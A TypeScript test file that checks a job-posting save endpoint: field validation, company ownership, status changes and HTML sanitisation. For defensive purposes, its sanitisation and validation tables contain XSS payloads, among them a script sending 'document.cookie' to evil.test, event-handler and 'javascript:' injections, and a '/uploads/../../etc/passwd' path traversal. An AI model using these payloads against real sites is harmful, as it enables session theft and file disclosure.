/*
 * Drives the job save call, `/api/job/edit`, against a running test server and checks both its
 * reply and the row left in `jobs`. One server, two companies with their staff tokens and address
 * cards, and two uploaded files are set up once and shared by the tests below. Posts therefore
 * pile up from test to test, so row counts are compared before and after a call and not with fixed
 * numbers. Forms start from one valid body and override a few fields, while rows in states that a
 * save does not produce are inserted straight into the database. Time comes from the server's test
 * clock, which moves only when a test advances it, so timestamps can be compared exactly.
 */
import { randomBytes } from 'node:crypto';
import { writeFileSync } from 'node:fs';
import { join } from 'node:path';
import type { Insertable } from 'kysely';
import { afterAll, beforeAll, describe, expect, it } from 'vitest';
import * as cardsRepo from '../db/repos/cards';
import type { JobsTable } from '../db/schema-jobs';
import { MSG } from '../envelope';
import { DEMO, passwordLogin, startServer, type TestServer } from '../testing/harness';
import { POST_MSG } from './job-edit';

/**
 * These are assigned in `beforeAll`, so they can be read inside tests and helpers but not in
 * `it.each` tables, which are built earlier, while the tests are being collected.
 */
let s: TestServer;
let companyA: number;
let companyB: number;
let tokenA: string;
let tokenB: string;
let cardA: number;
let cardB: number;
let photo: string;
let pdf: string;

const db = () => s.app.ctx.db;
/**
 * Reads the row without filtering on company, status or deletion, so a test sees what is really
 * stored. It throws when the id is missing instead of returning undefined.
 */
const stored = (id: number) => db().selectFrom('jobs').selectAll().where('id', '=', id).executeTakeFirstOrThrow();
/**
 * Counts the rows of both companies, deleted ones included, so a stray insert under any owner
 * changes it. `Number` makes the result comparable whatever numeric type the driver returns.
 */
const jobCount = async () => Number((await db().selectFrom('jobs').select((eb) => eb.fn.countAll<number>().as('n')).executeTakeFirstOrThrow()).n);

async function newCompany(name: string): Promise<number> {
  const row = await db()
    .insertInto('companies')
    .values({ seed_key: null, company_name: name, short_name: name.slice(0, 4), logo: '', manager_id: null, create_time: 1, update_time: 1 })
    .returning('id')
    .executeTakeFirstOrThrow();
  return row.id;
}

/**
 * Creates a user bound to the company and issues a session for it directly. No login takes place,
 * which is why the password hash can stay null.
 */
async function staffOf(companyId: number, mobile: string): Promise<string> {
  const user = await db()
    .insertInto('users')
    .values({ username: `u${mobile}`, mobile, password_hash: null, company_id: companyId, group_id: 3, join_company_time: 1, deleted_at: null, gender: null, create_time: 1, update_time: 1 })
    .returning('id')
    .executeTakeFirstOrThrow();
  return (await s.app.ctx.sessions.issue(user.id, 'company')).token;
}

/** A file in the upload folder under a generated name, as an upload leaves it. */
function uploaded(ext: string): string {
  // 16 random bytes give 32 hex characters. The "photo never uploaded" case uses a name of the
  // same shape, so what sets it apart is that no such file was written.
  const name = `${randomBytes(16).toString('hex')}.${ext}`;
  // The content is plain text even for a png. Valid forms using this photo are saved, so the tests
  // depend on the name and on the file being there, not on real image data.
  writeFileSync(join(s.uploadDir, name), Buffer.from('stand-in content'));
  return `/uploads/${name}`;
}

/**
 * Returns the new card's id. Its map point and region match those in `longTerm`, so the card and
 * the form agree unless a test overrides one of them.
 */
async function card(companyId: number, name: string): Promise<number> {
  return cardsRepo.insert(
    db(),
    companyId,
    null,
    {
      company_name: name,
      address_name: '光谷软件园',
      address_detail: '湖北省武汉市洪山区关山大道1号',
      lng: 114.41,
      lat: 30.48,
      region_code: '420111',
      province: '420000',
      city: '420100',
      area: '420111',
      remark: '',
    },
    s.app.ctx.nowS(),
  );
}

/** The editor's whole form for a long-term post, every field valid. */
function longTerm(overrides: Record<string, unknown> = {}): Record<string, unknown> {
  // `cardA` and `photo` are read when the function is called, so it must not run before
  // `beforeAll` has finished. Overrides are spread last and win, which lets a test break or change
  // one field and keep the rest valid.
  return {
    company_name: '甲编辑公司',
    employer_type: 'COMPANY',
    province: '420000',
    city: '420100',
    area: '420111',
    address_detail: '湖北省武汉市洪山区关山大道1号',
    region_code: '420111',
    common_addressess_id: cardA,
    address_name: '光谷软件园',
    geo: '114.41,30.48',
    diqu: ['420000', '420100', '420111'],
    start_date: '',
    part_time_mode: 'QUANZHI',
    job_name: '仓库管理员',
    hire_status: 'HIRING',
    job_type_ids: '',
    job_type_id: 102,
    work_online: 0,
    min_salary: '5000',
    max_salary: '8000',
    work_interval: ['', ''],
    work_interval_start: '',
    work_interval_end: '',
    expired_date: '',
    min_age: '18',
    max_age: '45',
    gender: 'ALL',
    pay_period: 3,
    count: 1000,
    job_features: '五险一金,包吃住',
    working_years: 'WY_UNLIMITED',
    academic_require: 'AC_UNLIMITED',
    job_detail: '<p>负责仓库<strong>出入库</strong></p>',
    images: [photo],
    work_time_type: [],
    day_time_start: '',
    day_time_end: '',
    day_salary: '',
    night_time_start: '',
    night_time_end: '',
    night_salary: '',
    user_id: '',
    ...overrides,
  };
}

/**
 * Turns the valid long-term form into a valid gig post: another settlement, a lower pay range and
 * shift '3', which stands for any time and so needs no hours or shift pay. The caller's overrides
 * still come last.
 */
const gig = (overrides: Record<string, unknown> = {}) =>
  longTerm({ part_time_mode: 'JIANZHI', pay_period: 1, min_salary: '150', max_salary: '200', work_time_type: ['3'], ...overrides });

/**
 * The one call serves three purposes depending on the body: without an `id` it creates a post,
 * with an `id` and the form it edits, and with only an `id` and `hire_status` (perhaps a date) it
 * changes the status.
 */
const save = (body: Record<string, unknown>, token = tokenA) => s.post('/api/job/edit', body, token);

/**
 * For tests that need the save to succeed. A refusal is thrown with the server's message, so a
 * broken setup shows its reason and not a confusing failure further on.
 */
async function newPost(body: Record<string, unknown>, token = tokenA): Promise<number> {
  const res = await save(body, token);
  if (res.code !== 1) throw new Error(`save refused: ${res.msg}`);
  return res.data.id as number;
}

/**
 * Bypasses the save call to create rows it would not make, such as a closed or deleted post, or an
 * unpublished one with no first publication. The defaults describe a published gig post. `fields`
 * is spread last, so an explicit null, as in `start_date: null`, replaces the default.
 */
async function insertPost(companyId: number, fields: Partial<Insertable<JobsTable>> = {}): Promise<number> {
  const now = s.app.ctx.nowS();
  const row = await db()
    .insertInto('jobs')
    .values({
      seed_key: null,
      company_id: companyId,
      user_id: null,
      common_addressess_id: null,
      lng: null,
      lat: null,
      start_date: 1_600_000_000_000,
      part_time_mode: 'JIANZHI',
      job_name: '乙的职位',
      hire_status: 'HIRING',
      job_type_id: 102,
      min_salary: 100,
      max_salary: 200,
      min_age: null,
      max_age: null,
      day_salary: null,
      night_salary: null,
      job_detail: '<p>乙的详情</p>',
      create_time: now,
      update_time: now,
      delete_time: null,
      ...fields,
    })
    .returning('id')
    .executeTakeFirstOrThrow();
  return row.id;
}

beforeAll(async () => {
  // The lifetimes are in seconds and come to 365 days. Later tests advance the clock by a little
  // over two days in total, and the tokens issued here are used until the end.
  s = await startServer({ tokenTtlS: 365 * 86_400, refreshTtlS: 365 * 86_400 });
  // The order matters from here: staff and cards need the company ids, and the uploaded files need
  // the running server's upload folder.
  companyA = await newCompany('甲编辑公司');
  companyB = await newCompany('乙编辑公司');
  tokenA = await staffOf(companyA, '13600000001');
  tokenB = await staffOf(companyB, '13600000002');
  cardA = await card(companyA, '甲编辑公司');
  cardB = await card(companyB, '乙编辑公司');
  photo = uploaded('png');
  pdf = uploaded('pdf');
});
afterAll(() => s.close());

describe('saving a new post', () => {
  it('makes it hiring now, from the session and the tree, whatever else the form says', async () => {
    const staffId = (await s.app.ctx.sessions.authenticate(tokenA)).user.id;
    // The overrides contradict what the server decides for itself: another company and user, a
    // province that does not contain the area, an old date, a different status and count. None of
    // them may reach the row.
    const id = await newPost(
      longTerm({
        province: '110000',
        city: '110100',
        job_type_ids: '1,2,3',
        hire_status: 'UNPUSH',
        start_date: 1,
        count: 5,
        user_id: 999,
        company_id: companyB,
        work_online: 1,
        expired_date: '2000-01-01',
      }),
    );
    // The province and city follow from the area, 420111, giving 420000 and 420100 although the
    // form said 110000 and 110100. Pay and ages arrive as text and are stored as numbers, while
    // the photo list is stored as JSON text.
    expect(await stored(id)).toMatchObject({
      company_id: companyA,
      user_id: staffId,
      hire_status: 'HIRING',
      start_date: s.clock.now,
      count: 1000,
      work_online: 0,
      expired_date: '',
      province: '420000',
      city: '420100',
      area: '420111',
      lng: 114.41,
      lat: 30.48,
      employer_type: 'COMPANY',
      common_addressess_id: cardA,
      job_features: '五险一金,包吃住',
      images: JSON.stringify([photo]),
      min_salary: 5000,
      max_salary: 8000,
      min_age: 18,
      max_age: 45,
    });
    const row = await stored(id);
    // Looks up type 102 in the type search to learn its parent and grandparent. The stored path
    // must be grandparent, parent, 102, built from the tree and not copied from the form's
    // '1,2,3'.
    const typePath = (await s.get('/api/ajax/searchJobTypeByText?text=' + encodeURIComponent('普工'))).data.find((h: { id: number }) => h.id === 102);
    expect(row.job_type_ids).toBe(`${typePath.p.pid},${typePath.p.id},102`);
  });

  it('shows on the seeker board at once and synchronises its card', async () => {
    const id = await newPost(longTerm({ job_name: '看板可见职位' }));
    // Sent without a token, so the post has to be visible to someone who is not signed in.
    const board = await s.get(`/api/job/userJobs?company_id=${companyA}&limit=50`);
    expect(board.data.list.map((j: { id: number }) => j.id)).toContain(id);
    expect((await cardsRepo.findOwn(db(), companyA, cardA))?.alipay_project_id).toMatch(/^\d{16}$/);
  });

  it('a gig post paid by shift carries the shifts’ pay range and drops what it does not show', async () => {
    const id = await newPost(
      gig({
        pay_period: 0,
        min_salary: '',
        max_salary: '',
        work_time_type: ['1', '2'],
        day_time_start: '08:00',
        day_time_end: '20:00',
        day_salary: '25',
        night_time_start: '20:00',
        night_time_end: '08:00',
        night_salary: '30.5',
      }),
    );
    // The form left both pay ends empty, so the range comes from the shifts: 25 by day and 30.5 by
    // night give a minimum of 25 and a maximum of 30.5.
    expect(await stored(id)).toMatchObject({ pay_period: 0, min_salary: 25, max_salary: 30.5, work_time_type: '1,2', day_salary: 25, night_salary: 30.5 });

    // The day shift's hours and pay are sent along with shift '3'. They must be dropped, and the
    // range must stay at the form's 150 to 200 instead of being taken from the 25.
    const anyTime = await newPost(gig({ day_time_start: '08:00', day_time_end: '20:00', day_salary: '25' }));
    expect(await stored(anyTime)).toMatchObject({ work_time_type: '3', day_time_start: '', day_salary: null, min_salary: 150, max_salary: 200 });
  });

  it('negotiable pay saves without amounts', async () => {
    // Missing amounts are accepted because of settlement 6. The same gap under the default
    // settlement 3 is refused in the "no pay" case below.
    const id = await newPost(longTerm({ pay_period: 6, min_salary: null, max_salary: null }));
    expect(await stored(id)).toMatchObject({ pay_period: 6, min_salary: null, max_salary: null });
  });

  it('a post typed by hand, without a card or a map point, has no card and no position', async () => {
    // Empty text for the card and the map point must become null, not 0, and an unknown employer
    // type is stored as empty text instead of being refused.
    const id = await newPost(longTerm({ common_addressess_id: '', geo: '', employer_type: 'SOMETHING' }));
    expect(await stored(id)).toMatchObject({ common_addressess_id: null, lng: null, lat: null, employer_type: '' });
  });
});

describe('bad input ends at its message and saves nothing', () => {
  // Builds n different benefits of three characters each. With 6 of them only the number of
  // benefits is wrong, so the length rule cannot be what refuses the form.
  const features = (n: number) => Array.from({ length: n }, (_, i) => `福利${i}`).join(',');
  // Each row spoils an otherwise valid form and names the exact message expected, so a refusal for
  // another reason fails the test. Some values exist but are of the wrong kind: 420000 is a
  // province where a district is needed, and 101 is a job type one level too high. In '200,30' the
  // longitude comes first and exceeds 180.
  it.each([
    ['a title of 3 characters', { job_name: '仓管员' }, POST_MSG.JOB_NAME_LENGTH],
    ['a title of 21 characters', { job_name: '一'.repeat(21) }, POST_MSG.JOB_NAME_LENGTH],
    ['a title of blanks', { job_name: '   ' }, POST_MSG.JOB_NAME],
    ['a lowest pay above the highest', { min_salary: '9000', max_salary: '8000' }, POST_MSG.SALARY_PAIR],
    ['one pay end only', { min_salary: '5000', max_salary: '' }, POST_MSG.SALARY_PAIR],
    ['a pay of zero', { min_salary: '0', max_salary: '0' }, POST_MSG.SALARY_PAIR],
    ['a pay that is not a number', { min_salary: '5k', max_salary: '8000' }, POST_MSG.SALARY_NUMBER],
    ['a negative pay', { min_salary: '-5', max_salary: '8000' }, POST_MSG.SALARY_NUMBER],
    ['no pay', { min_salary: '', max_salary: null }, POST_MSG.SALARY],
    ['a sixth benefit', { job_features: features(6) }, POST_MSG.FEATURES_MANY],
    ['a benefit of 8 characters', { job_features: '八个字的福利名称' }, POST_MSG.FEATURE_LONG],
    ['no benefit', { job_features: [] }, POST_MSG.FEATURES],
    ['a seventh photo', { images: Array.from({ length: 7 }, () => '{photo}') }, POST_MSG.IMAGES_MANY],
    ['a photo that is a document', { images: ['{pdf}'] }, POST_MSG.IMAGE_BAD],
    ['a photo never uploaded', { images: ['/uploads/0123456789abcdef0123456789abcdef.png'] }, POST_MSG.IMAGE_BAD],
    ['a photo elsewhere', { images: ['https://evil.test/a.png'] }, POST_MSG.IMAGE_BAD],
    ['a photo path leaving the folder', { images: ['/uploads/../../etc/passwd'] }, POST_MSG.IMAGE_BAD],
    ['a card that does not exist', { common_addressess_id: 999_999 }, POST_MSG.CARD],
    ['a card of another company', { common_addressess_id: '{cardB}' }, POST_MSG.CARD],
    ['no company', { company_name: '' }, POST_MSG.COMPANY_NAME],
    ['a company name of 1 character', { company_name: '甲' }, POST_MSG.COMPANY_NAME_LENGTH],
    ['no region', { area: '' }, POST_MSG.AREA],
    ['a province as the region', { area: '420000' }, POST_MSG.AREA_UNKNOWN],
    ['a region that does not exist', { area: '999999' }, POST_MSG.AREA_UNKNOWN],
    ['a map point off the globe', { geo: '200,30' }, POST_MSG.GEO_BAD],
    ['an address of 4 characters', { address_detail: '关山大道' }, POST_MSG.ADDRESS_DETAIL_LENGTH],
    ['no work type', { part_time_mode: '' }, POST_MSG.PART_TIME_MODE],
    ['a work type that does not exist', { part_time_mode: 'OTHER' }, POST_MSG.PART_TIME_MODE],
    ['no job type', { job_type_id: '' }, POST_MSG.JOB_TYPE],
    ['a job type of the second level', { job_type_id: 101 }, POST_MSG.JOB_TYPE_UNKNOWN],
    ['a settlement out of range', { pay_period: 7 }, POST_MSG.PAY_PERIOD],
    ['a gig post without a shift', { part_time_mode: 'JIANZHI', work_time_type: [] }, POST_MSG.WORK_TIME],
    ['any time with the day shift', { part_time_mode: 'JIANZHI', work_time_type: ['3', '1'] }, POST_MSG.WORK_TIME_BAD],
    ['a day shift without its pay', { part_time_mode: 'JIANZHI', work_time_type: ['1'], day_time_start: '08:00', day_time_end: '20:00', day_salary: '' }, POST_MSG.DAY_SHIFT],
    ['a night shift at 25 o’clock', { part_time_mode: 'JIANZHI', work_time_type: ['2'], night_time_start: '25:00', night_time_end: '08:00', night_salary: '30' }, POST_MSG.NIGHT_SHIFT],
    ['a gender that does not exist', { gender: 'X' }, POST_MSG.GENDER],
    ['equal ages', { min_age: '30', max_age: '30' }, POST_MSG.AGE_PAIR],
    ['a lowest age only', { min_age: '18', max_age: '' }, POST_MSG.AGE_PAIR],
    ['an age that is not a number', { min_age: '十八', max_age: '45' }, POST_MSG.AGE_NUMBER],
    ['an age of 101', { min_age: '18', max_age: '101' }, POST_MSG.AGE_NUMBER],
    ['experience not in the dictionary', { working_years: 'WY_FOREVER' }, POST_MSG.WORKING_YEARS],
    ['education not in the dictionary', { academic_require: '' }, POST_MSG.ACADEMIC],
    ['a description of a picture only', { job_detail: `<p><img src="${'{photo}'}"></p>` }, POST_MSG.DETAIL],
    ['a description of a script only', { job_detail: '<script>alert("招聘")</script>' }, POST_MSG.DETAIL],
  ])('%s', async (_name, overrides, msg) => {
    // Swaps the markers in the table for values known only after setup. Lists are filled item by
    // item, while numbers and null pass through unchanged. `{cardB}` becomes the id as text, and
    // the company A token then makes it another company's card.
    const fill = (v: unknown): unknown =>
      typeof v === 'string' ? v.replace('{photo}', photo).replace('{pdf}', pdf).replace('{cardB}', String(cardB)) : Array.isArray(v) ? v.map(fill) : v;
    const body = longTerm(Object.fromEntries(Object.entries(overrides).map(([k, v]) => [k, fill(v)])));
    const before = await jobCount();
    expect(await save(body)).toMatchObject({ code: 0, msg });
    expect(await jobCount()).toBe(before);
  });

  // These bodies have the wrong JSON type, not merely a bad value. The wording is left open: the
  // reply must carry some message, and not the general `MSG.BUSY`.
  it.each([
    ['pictures as a number', { images: 7 }],
    ['an id that is not a number', { id: 'abc' }],
    ['a description as an object', { job_detail: { html: '<p>x</p>' } }],
    ['a benefit list of objects', { job_features: [{ name: '包吃' }] }],
    ['a card id that is a list of ids', { common_addressess_id: [1, 2] }],
  ])('%s: a message, never an internal error', async (_name, overrides) => {
    const before = await jobCount();
    const res = await save(longTerm(overrides));
    expect(res.code).toBe(0);
    expect(res.msg).not.toBe(MSG.BUSY);
    expect(res.msg).not.toBe('');
    expect(await jobCount()).toBe(before);
  });

  it('is for company staff only', async () => {
    const seeker = await passwordLogin(s, DEMO.seeker, 'user');
    expect(await save(longTerm(), seeker.token)).toMatchObject({ code: 0, msg: '当前账号未绑定企业' });
    // An empty token stands for a caller who is not signed in. Only the lack of success is
    // checked, since the code may differ from the 0 of an ordinary refusal.
    expect((await save(longTerm(), '')).code).not.toBe(1);
  });
});

describe('stored descriptions hold no script', () => {
  // Each row pairs the submitted HTML with the exact text to be kept. Scripts and frames go
  // together with their content, a link loses its target but keeps its text, and a style keeps
  // `color: red` while losing the background. The last row shows that ordinary formatting and an
  // uploaded picture come through unchanged.
  it.each([
    ['<p>岗位职责</p><script>document.location="https://evil.test/?"+document.cookie</script>', '<p>岗位职责</p>'],
    ['<p onmouseover="alert(1)">岗位职责</p>', '<p>岗位职责</p>'],
    ['<p>岗位职责<img src="x" onerror="alert(1)"></p>', '<p>岗位职责</p>'],
    ['<p><a href="javascript:alert(1)">岗位职责</a></p>', '<p><a>岗位职责</a></p>'],
    ['<p>岗位职责</p><iframe src="https://evil.test"></iframe>', '<p>岗位职责</p>'],
    ['<p style="color: red; background: url(javascript:alert(1))">岗位职责</p>', '<p style="color: red">岗位职责</p>'],
    ['<p>工作<strong>轻松</strong></p><img src="/uploads/a.png" style="width: 50%">', '<p>工作<strong>轻松</strong></p><img src="/uploads/a.png" style="width: 50%">'],
  ])('%s', async (html, kept) => {
    const id = await newPost(longTerm({ job_detail: html }));
    expect((await stored(id)).job_detail).toBe(kept);
    // The same text is read back through the detail page, because the stored row and what readers
    // receive could differ. The pattern after it checks the output without relying on the expected
    // column.
    const detail = await s.get(`/api/job/detail?id=${id}`);
    expect(detail.data.row.job_detail).toBe(kept);
    expect(detail.data.row.job_detail).not.toMatch(/<script|onerror|onmouseover|javascript:|<iframe/i);
  });
});

describe('company A staff against company B posts', () => {
  it.each(['HIRING', 'UNPUSH', 'CLOSED'] as const)('a %s post: not read whole, not rewritten, not moved', async (status) => {
    // The odd `update_time` of 77 makes any write visible: even a refused call that only touched
    // the timestamp would fail the full comparison at the end.
    const id = await insertPost(companyB, { hire_status: status, job_name: `乙的${status}职位`, update_time: 77 });
    const before = await stored(id);

    const read = await s.get(`/api/job/edit?id=${id}`, tokenA);
    // An unpublished post is refused outright, while a hiring or closed one yields just these six
    // fields. The keys are sorted because their order in the reply does not matter.
    if (status === 'UNPUSH') expect(read).toMatchObject({ code: 0 });
    else expect(Object.keys(read.data.row).sort()).toEqual(['company_id', 'company_name', 'hire_status', 'id', 'job_name', 'part_time_mode']);

    expect(await save(longTerm({ id }))).toMatchObject({ code: 0, msg: POST_MSG.NOT_OWN });
    // Sends the id as text along with a card that belongs to the post's own company. The answer
    // must still be about ownership and not about the card, so ownership is settled first.
    expect(await save(longTerm({ id: String(id), common_addressess_id: cardB }))).toMatchObject({ code: 0, msg: POST_MSG.NOT_OWN });
    for (const to of ['HIRING', 'UNPUSH']) {
      // With no form fields in the body this takes the status-change path, which has to check the
      // owner as well.
      expect(await save({ id, hire_status: to, start_date: s.clock.now })).toMatchObject({ code: 0, msg: POST_MSG.NOT_OWN });
    }
    expect(await stored(id)).toEqual(before);

    // B's own staff read it whole.
    const own = await s.get(`/api/job/edit?id=${id}`, tokenB);
    expect(own.data.row).toMatchObject({ id, job_detail: '<p>乙的详情</p>', hire_status: status });
  });

  it('a deleted post and one that never existed are not found for anyone', async () => {
    // Company A owns this row, so it is the deletion mark alone that hides it. It gets the same
    // answer as an id that was never used.
    const gone = await insertPost(companyA, { hire_status: 'UNPUSH', delete_time: 5 });
    for (const id of [gone, 9_999_999]) {
      expect((await s.get(`/api/job/edit?id=${id}`, tokenA)).code).toBe(0);
      expect(await save(longTerm({ id }))).toMatchObject({ code: 0, msg: POST_MSG.NOT_OWN });
    }
  });
});

describe('editing an own post', () => {
  it('reads back what was saved: hourly pay and an age of 0 stay numbers, absent values are null', async () => {
    // The zeros are the point here: settlement 0 and age 0 are falsy, so a careless "empty" check
    // would turn them into null. The benefits are sent as a list this time, whereas `longTerm`
    // sends comma-separated text.
    const id = await newPost(gig({ pay_period: 0, min_salary: '20', max_salary: '25', min_age: '0', max_age: '30', job_features: ['包吃', '包住'] }));
    const { row } = (await s.get(`/api/job/edit?id=${id}`, tokenA)).data;
    expect(row).toMatchObject({
      id,
      pay_period: 0,
      min_salary: 20,
      max_salary: 25,
      min_age: 0,
      max_age: 30,
      area: '420111',
      job_type_id: 102,
      job_features: ['包吃', '包住'],
      work_time_type: ['3'],
      images: [photo],
      day_salary: null,
      common_addressess_id: cardA,
      geo: '114.41,30.48',
    });
  });

  it('keeps its status, first publication and people wanted; changes what the form changed', async () => {
    // The 30 people wanted differs from the form's 1 and from the 1000 a new post gets, so the
    // check shows which value survived.
    const id = await insertPost(companyA, { hire_status: 'UNPUSH', start_date: null, count: 30, update_time: 1 });
    s.clock.advance(60_000);
    expect(await save(longTerm({ id, job_name: '改过的职位名称', hire_status: 'HIRING', start_date: 123, count: 1 }))).toMatchObject({ code: 1 });
    // `hire_status: 'HIRING'` within a full form does not publish the post, so it remains without
    // a first publication date. `update_time` must have moved from 1 to the advanced clock.
    expect(await stored(id)).toMatchObject({ hire_status: 'UNPUSH', start_date: null, count: 30, job_name: '改过的职位名称', update_time: s.app.ctx.nowS() });

    const published = await insertPost(companyA, { hire_status: 'HIRING', start_date: 1_650_000_000_000 });
    s.clock.advance(60_000);
    // An empty `start_date` in the form must not clear the date of a post that is already
    // published.
    await save(longTerm({ id: published, start_date: '' }));
    expect((await stored(published)).start_date).toBe(1_650_000_000_000);
  });

  it('keeps the card it was made from after that card was deleted', async () => {
    // Uses a card of its own, because the shared `cardA` must survive for the other tests.
    const gone = await card(companyA, '甲旧登记卡');
    const id = await newPost(longTerm({ common_addressess_id: gone }));
    await cardsRepo.remove(db(), companyA, gone, s.app.ctx.nowS());
    // The deleted card is accepted here because the post already refers to it. The employer type
    // tied to it is kept as well.
    expect(await save(longTerm({ id, common_addressess_id: gone, job_name: '旧卡职位改名' }))).toMatchObject({ code: 1 });
    expect(await stored(id)).toMatchObject({ common_addressess_id: gone, employer_type: 'COMPANY', job_name: '旧卡职位改名' });
    // A new post cannot be made from it.
    expect(await save(longTerm({ common_addressess_id: gone }))).toMatchObject({ code: 0, msg: POST_MSG.CARD });
  });

  it('a refused edit leaves the post as it was', async () => {
    const id = await newPost(longTerm());
    const before = await stored(id);
    // Moves the clock so that a partial write would leave a new `update_time` and break the
    // comparison, even if the title had been held back.
    s.clock.advance(60_000);
    expect(await save(longTerm({ id, job_name: '新名称但薪资错', min_salary: '9000', max_salary: '1' }))).toMatchObject({ code: 0 });
    expect(await stored(id)).toEqual(before);
  });
});

describe('status change through the save call', () => {
  it('stamps the first publication once; later moves and the client’s own date keep it', async () => {
    // A null `start_date` means the post has not been published yet, so the move below is its
    // first publication. The stamp must be the server's time and not the 42 sent by the client.
    const id = await insertPost(companyA, { hire_status: 'UNPUSH', start_date: null });
    const first = s.clock.now;
    expect(await save({ id, hire_status: 'HIRING', start_date: 42 })).toMatchObject({ code: 1 });
    expect(await stored(id)).toMatchObject({ hire_status: 'HIRING', start_date: first });

    // Two steps of one day put the second publication 172,800,000 ms after the first, so a renewed
    // stamp could not be mistaken for the original. The client even sends that later time, and the
    // stored date still has to equal `first`.
    s.clock.advance(86_400_000);
    expect(await save({ id, hire_status: 'UNPUSH' })).toMatchObject({ code: 1 });
    s.clock.advance(86_400_000);
    expect(await save({ id: String(id), hire_status: 'HIRING', start_date: s.clock.now })).toMatchObject({ code: 1 });
    expect(await stored(id)).toMatchObject({ hire_status: 'HIRING', start_date: first });
  });

  // A post can be stored as closed, but the save call may not move one there. Empty text is
  // refused too and must not count as "no change". Comparing the whole row shows that the refusal
  // wrote nothing.
  it.each(['CLOSED', 'FINISHED', ''])('refuses a move to "%s"', async (to) => {
    const id = await insertPost(companyA, { hire_status: 'HIRING' });
    const before = await stored(id);
    expect((await save({ id, hire_status: to })).code).toBe(0);
    expect(await stored(id)).toEqual(before);
  });
});
